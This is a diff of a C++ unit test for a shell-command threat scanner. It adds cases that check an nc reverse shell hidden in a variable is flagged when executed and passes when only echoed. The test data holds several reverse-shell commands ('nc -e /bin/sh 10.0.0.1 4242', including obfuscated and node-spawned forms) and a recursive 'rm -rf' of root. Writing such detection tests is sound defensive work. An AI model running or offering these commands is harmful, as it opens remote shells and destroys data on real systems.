@@ -249,6 +249,8 @@ TEST(ScanCommand, CommandsRunByOtherPrograms) {
       {"node -e 'require(\"child_process\").spawn(\"nc\",[\"-e\",\"/bin/sh\",\"h\",\"1\"])'",
        ThreatLevel::MALICIOUS, "nc hands"},
       {"${x:-nc} -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
+      {("c=\"" + shell + "\"; $c").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("c=\"" + shell + "\"; echo \"$c\"").c_str(), ThreatLevel::CLEAN, ""},
       {"$(printf '\\x6e\\x63') -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
       {"rm -rf ${DIR:-/}", ThreatLevel::MALICIOUS, "Recursive delete"},
       // The everyday forms of the same programs.
